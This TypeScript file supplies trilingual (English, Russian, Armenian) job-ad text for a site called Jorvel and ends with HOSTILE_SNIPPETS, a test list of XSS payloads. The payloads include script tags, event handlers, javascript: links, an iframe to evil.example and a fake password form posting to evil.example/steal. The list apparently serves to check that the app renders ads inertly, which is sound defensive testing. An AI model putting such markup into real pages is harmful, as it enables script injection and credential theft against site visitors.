import type { LocalizedTextRecord } from '../records';
import { t } from '../text';

/** Requirements any ad may add to its category's own. */
export const COMMON_NEEDS: readonly LocalizedTextRecord[] = [
  t(
    'Fluent Armenian; good Russian and English',
    'Свободный армянский, хороший русский и английский',
    'Հայերենի ազատ, ռուսերենի և անգլերենի լավ իմացություն',
  ),
  t(
    'Ability to work in a team and independently',
    'Умение работать как в команде, так и самостоятельно',
    'Ինչպես թիմում, այնպես էլ ինքնուրույն աշխատելու կարողություն',
  ),
  t(
    'Responsibility and attention to detail',
    'Ответственность и внимание к деталям',
    'Պատասխանատվություն և ուշադրություն մանրուքների նկատմամբ',
  ),
  t('Willingness to learn and grow', 'Желание учиться и развиваться', 'Սովորելու և զարգանալու ցանկություն'),
];

export const BENEFITS: readonly LocalizedTextRecord[] = [
  t(
    'Competitive salary and quarterly bonuses',
    'Конкурентная зарплата и ежеквартальные бонусы',
    'Մրցունակ աշխատավարձ և եռամսյակային բոնուսներ',
  ),
  t('Health insurance', 'Медицинская страховка', 'Բժշկական ապահովագրություն'),
  t('Flexible working hours', 'Гибкий график работы', 'Ճկուն աշխատանքային գրաֆիկ'),
  t(
    '20 working days of paid leave',
    '20 рабочих дней оплачиваемого отпуска',
    '20 աշխատանքային օր վճարովի արձակուրդ',
  ),
  t('Paid courses and conferences', 'Оплачиваемые курсы и конференции', 'Վճարովի դասընթացներ և կոնֆերանսներ'),
  t(
    'Modern office in the centre of the city',
    'Современный офис в центре города',
    'Ժամանակակից գրասենյակ քաղաքի կենտրոնում',
  ),
  t('Free lunch and coffee', 'Бесплатные обеды и кофе', 'Անվճար ճաշ և սուրճ'),
  t(
    'Friendly team and corporate events',
    'Дружная команда и корпоративные мероприятия',
    'Համերաշխ թիմ և կորպորատիվ միջոցառումներ',
  ),
];

export const WE_OFFER = t('We offer:', 'Мы предлагаем:', 'Մենք առաջարկում ենք՝');

export const HOW_TO_APPLY = t(
  'Please send your CV through Jorvel. Only shortlisted candidates will be contacted.',
  'Отправьте резюме через Jorvel. Мы свяжемся только с кандидатами, прошедшими отбор.',
  'Ուղարկեք ձեր ինքնակենսագրականը Jorvel-ի միջոցով։ Մենք կկապվենք միայն նախնական ընտրությունն անցած թեկնածուների հետ։',
);

export const REMOTE_NOTE = t(
  'Remote work is possible.',
  'Возможна удалённая работа.',
  'Հնարավոր է հեռավար աշխատանք։',
);

/** The opening sentence of an ad; city is absent for jobs that have no place. */
export function jobIntro(
  company: LocalizedTextRecord,
  title: LocalizedTextRecord,
  city: { title: LocalizedTextRecord; amIn: string } | undefined,
): LocalizedTextRecord {
  const en = city
    ? `<strong>${company.en}</strong> is looking for a <strong>${title.en}</strong> to join its team in ${city.title.en}.`
    : `<strong>${company.en}</strong> is looking for a <strong>${title.en}</strong> to join its remote team.`;
  const ruTitle = title.ru || title.en;
  const ru = city
    ? `Компания <strong>${company.ru || company.en}</strong> ищет специалиста на позицию <strong>«${ruTitle}»</strong> в городе ${city.title.ru}.`
    : `Компания <strong>${company.ru || company.en}</strong> ищет специалиста на позицию <strong>«${ruTitle}»</strong> для удалённой работы.`;
  const amTitle = title.am || title.ru || title.en;
  const am = city
    ? `<strong>${company.am || company.en}</strong> ընկերությունը փնտրում է <strong>${amTitle}</strong>՝ ${city.amIn} աշխատելու համար։`
    : `<strong>${company.am || company.en}</strong> ընկերությունը փնտրում է <strong>${amTitle}</strong>՝ հեռավար աշխատելու համար։`;
  return t(`<p>${en}</p>`, `<p>${ru}</p>`, `<p>${am}</p>`);
}

/**
 * Hostile markup of the kind employers paste in: the app must show these ads without running any of it.
 * Each piece is inert text to the stand-in and a test case to the app.
 */
export const HOSTILE_SNIPPETS: readonly string[] = [
  '<script>alert("jorvel-xss-script")</script>',
  '<img src="x" onerror="alert(\'jorvel-xss-onerror\')">',
  '<a href="javascript:alert(\'jorvel-xss-link\')">Apply in one click</a>',
  '<p onclick="alert(\'jorvel-xss-onclick\')" style="color:red">Click here to learn more</p>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<a href=" JaVaScRiPt:alert(\'jorvel-xss-mixed-case\')">Our careers page</a>',
  '<svg onload="alert(\'jorvel-xss-svg\')"><circle r="10"></circle></svg>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="Your password"></form>',
  '<style>body { display: none !important; }</style>',
  '<div style="background:url(javascript:alert(\'jorvel-xss-css\'))">Benefits</div>',
];
